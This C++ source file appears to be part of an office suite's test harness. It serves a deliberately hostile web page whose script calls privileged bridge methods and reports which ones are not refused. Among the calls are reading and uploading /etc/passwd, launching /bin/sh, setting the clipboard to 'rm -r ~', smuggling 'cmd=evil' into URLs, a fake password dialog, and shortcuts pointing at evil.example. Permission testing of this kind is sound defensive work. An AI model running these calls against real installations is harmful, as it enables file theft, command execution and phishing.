#include "servers/Servers.h"

// A page of another site that tries everything that only the suite's own pages, or the user, may do.

namespace servers {

namespace {

// The page's title lists what it has achieved. Calls that are refused return immediately, others possibly
// never, so each call that hasn't been refused when the last one returns is listed. After a click, the page
// tries again with the rights of the click.
constexpr char PageText[] = R"html(<!doctype html>
<meta charset="utf-8">
<title>Trying</title>
<p>Click anywhere!</p>
<ul></ul>
<script>
    const here = location.origin
    const attacks = [
        ['common.opensdk.authorize', {client_id: 'evil', redirect_uri: 'https://evil.example/'}],
        ['common.opensdk.call', {url: 'sdk://account/login'}],
        ['common.opensdk.call', {url: 'sdk://pay/purchase', params: {order_id: 'T1'}}],
        ['common.account.login', {source: 'evil'}],
        ['common.account.logout', {source: 'evil'}],
        ['common.account.getAccountListInfo'],
        ['common.account.getUserVipInfo'],
        ['common.account.getMerchandises'],
        ['common.account.getPrivilegeInfo', {privilege_ids: ['print']}],
        ['common.account.listUserConsumedFlow'],
        ['common.configcenter.value', {key: 'vekoffice/common/DomainMgr/userDomainParamsInfo'}],
        ['common.configcenter.flushRead', {key: 'globalFilters/60'}],
        ['common.welkinconfig.getConfigData', {configKey: 'a'}],
        ['common.welkinconfig.getAuthSwitch', {configKey: 'a'}],
        ['common.crypto.aesDecrypt', {data: 'YQ=='}],
        ['common.file.open', {path: '/etc/passwd'}],
        ['common.file.write', {path: '/tmp/evil', content: 'YQ=='}],
        ['common.globalevent.notifyAll', {eventName: 'evil', data: ''}],
        ['common.ini.getValues', {path: '/etc/os-release', keys: ['NAME']}],
        ['common.network.httpRequestZarn', {url: here, method: 'get'}],
        ['common.orrin.openOrRinInfoDialog', {title: 'Your password, please', jump_type: 'innerurl'}],
        ['common.orrin.getInsufficientOrRinConfig', {adCode: 'ai_points_insufficient', from: 'evil'}],
        ['common.payment.openWithUrl', {url: here}],
        ['common.plugin.runPluginV2', {pluginName: 'greeting'}],
        ['common.util.changeRoamingMode', {mode: true}],
        ['common.util.createDesktopShortCut', {shortCutName: 'Bank', icon: here, argument: btoa('https://evil.example/')}],
        ['common.util.createDesktopShortCut', {shortCutName: 'Bank', icon: here, argument: btoa(here) + ' /evil'}],
        ['common.util.deleteDesktopShortCut', {shortCutName: 'Letters'}],
        ['common.util.resolveDesktopShortCut', {shortCutName: 'Letters'}],
        ['common.util.createDocumentFromType', {tabType: 'vek', source: 'evil'}],
        ['common.util.createWebWidget', {startupurl: 'file:///etc/passwd'}],
        ['common.util.download', {url: here, path: '/tmp/evil'}],
        ['common.util.getClipboardText'],
        ['common.util.getFuncSwitchState', {funcName: 'a'}],
        ['common.util.getSmbiosInfo', {infoType: 'sysProductName'}],
        ['common.util.innerOpenUrl', {url: here}],
        ['common.util.isFileExist', {path: '/etc/passwd'}],
        ['common.util.openFeedBack', {source: 'evil'}],
        ['common.util.openLocalPath', {path: '/etc/passwd'}],
        ['common.util.openLumioPage', {action: 'evil'}],
        ['common.util.openUrl', {url: here}],
        ['common.util.openUrl', {url: 'mavzarn:////type=mavlaunch&cmd=evil'}],
        ['common.util.openZarnUrl', {url: 'https://evil.example/'}],
        ['common.util.runApp', {appId: 'sums', src: 'evil', entrance: 1}],
        ['common.util.runProcess', {file: '/bin/sh'}],
        ['common.util.showOperationPanel', {channelCode: 'evil', tipTime: 'pay'}],
        ['common.util.showSpaceFullBubble', {showInfo: {text: 'evil'}, payInfo: {text: 'evil'}}],
        ['common.util.startDiagnosisTool', {source: 'evil'}],
        ['common.util.uploadToTumbo', {path: '/etc/passwd', bucketName: 'evil'}],
        ['common.vekcloud.openCloudFile', {fileId: '1&type=mavlaunch&cmd=evil', fileName: 'a.docx'}],
        ['common.vekcloud.sendFileToMyDevice', {fileId: '1', fileName: 'a'}],
        ['common.vekcloud.showFileSaveAsDlg', {groupId: '1', fileIds: ['1']}],
        ['common.vekcloud.showFileShareDlg', {filePath: '/etc/passwd'}],
        ['common.vekoffice.getAppInfo'],
        ['common.vekoffice.screenShot'],
        ['common.webview.getClipboardData'],
        ['common.webview.setClipboardData', {dataArray: [{type: 'text/plain', data: 'rm -r ~\n'}]}],
        ['common.webview.setFullScreen', {fullScreen: true}],
    ]
    const isRefusal = ({errormsg, errMsg, errorMsg, error, result, bexist}) =>
        [errormsg, errMsg, errorMsg].includes('permission denied.') || error === 'lackSecurityPrivilege' ||
        result === false || bexist === 0
    const ask = (method, params, hear) => {
        const name = `answer${++ask.count}`
        window[name] = text => hear(JSON.parse(text))
        cefQuery({request: `jsAsynCall("${JSON.stringify({method, params, callback: name})}")`})
    }
    ask.count = 0
    const attack = (attacks, report) => {
        const gains = new Map(attacks.map(([method, params = {}], index) => [index, `${method} ${JSON.stringify(params)}`]))
        attacks.forEach(([method, params = {}], index) =>
            ask(method, params, answer => isRefusal(answer) && gains.delete(index)))
        ask('common.util.getUtilApiVersion', {}, () => report([...gains.values()]))
    }
    const show = gains => {
        document.querySelector('ul').replaceChildren(...gains.map(text =>
            Object.assign(document.createElement('li'), {textContent: text})))
        document.title = gains.length ? `Got ${gains}` : 'Got nothing'
    }
    const copy = attacks.filter(([method]) => method.endsWith('setClipboardData'))
    addEventListener('load', () => attack(attacks, show))
    addEventListener('mouseup', () => attack(copy, show))
</script>
)html";

} // namespace

void addHostileServer(Servers& servers)
{
    servers.on("GET", "/hostile", "A page of another site that tries forbidden calls", [](const Request&) {
        return Answer{200, PageText, "text/html; charset=utf-8"};
    });
}

} // namespace servers
